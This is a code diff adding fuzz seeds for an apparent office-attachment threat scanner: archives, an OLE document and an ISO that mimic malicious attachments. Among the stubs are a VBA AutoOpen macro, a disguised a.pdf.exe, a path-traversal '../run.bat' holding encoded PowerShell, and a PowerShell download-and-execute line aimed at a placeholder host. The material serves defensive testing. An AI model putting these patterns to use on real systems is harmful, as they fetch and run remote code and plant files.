@@ -19,6 +19,7 @@
 #include "pst/ndb/tests/image_builder.hpp"
 #include "pst/writer/fixture.hpp"
 #include "fuzz/modern_ost_seeds.hpp"
+#include "src/office_threat/tests/hostile_fixtures.hpp"
 
 namespace fs = std::filesystem;
 using Bytes = std::vector<std::uint8_t>;
@@ -246,6 +247,33 @@ void html_bodies() {
         "<iframe src=x></iframe><svg><script>1</script></svg><table><tr><td>c</td></tr></table></body></html>");
 }
 
+// Attachments for the content analysis; the first byte picks the name
+// (0 a.zip, 2 a.doc, 3 a.7z, 4 a.tar.gz, 5 a.zst, 6 a.tar, 7 a.iso, 9 run.ps1).
+void attachments() {
+  namespace fx = halvoren::office_threat::fixtures;
+  auto named = [](std::uint8_t pick, const Bytes& b) {
+    Bytes out{pick};
+    out.insert(out.end(), b.begin(), b.end());
+    return out;
+  };
+  const Bytes doc = fx::ole_of({{"Macros/VBA/Module1", fx::blob("Sub AutoOpen()")},
+                                {"ObjectPool/_1/\x01Ole10Native", fx::blob(std::string_view("\x10\0\0\0\2\0a.pdf.exe\0", 16))}});
+  const Bytes tar = fx::tar_of({{"../run.bat", fx::blob("powershell -enc AAAA")}, {"x.exe", fx::blob("MZ")}});
+  write("fuzz_office_threat", "package.zip",
+        named(0, fx::zip_of({{"word/vbaProject.bin", fx::blob("AutoOpen"), 8}, {"a.pdf.exe", fx::blob("MZ")},
+                             {"inner.doc", doc}, {"enc.txt", fx::blob("x"), 0, true}, {"t.tar", tar}})));
+  write("fuzz_office_threat", "macro.doc", named(2, doc));
+  write("fuzz_office_threat", "members.7z", named(3, fx::sevenz_of({{"setup.exe", fx::blob("MZ")}, {"d", {}, true}, {"in.tar", tar}})));
+  write("fuzz_office_threat", "members.tar.gz", named(4, fx::gzip_of(tar)));
+  write("fuzz_office_threat", "frame.zst", named(5, fx::zstd_of(fx::zip_of({{"x.js", fx::blob("eval(1)")}}))));
+  write("fuzz_office_threat", "plain.tar", named(6, tar));
+  Bytes iso(40000, 0);
+  std::copy_n("CD001", 5, iso.begin() + 32769);
+  std::copy_n("|SETUP.EXE;1", 12, iso.begin() + 36000);
+  write("fuzz_office_threat", "image.iso", named(7, iso));
+  write("fuzz_office_threat", "script.ps1", named(9, fx::blob("IEX(New-Object Net.WebClient).DownloadString('http://x')")));
+}
+
 }  // namespace
 
 int main(int argc, char** argv) {
@@ -262,5 +290,6 @@ int main(int argc, char** argv) {
   compressed_rtf();
   rtf_bodies();
   html_bodies();
+  attachments();
   return 0;
 }
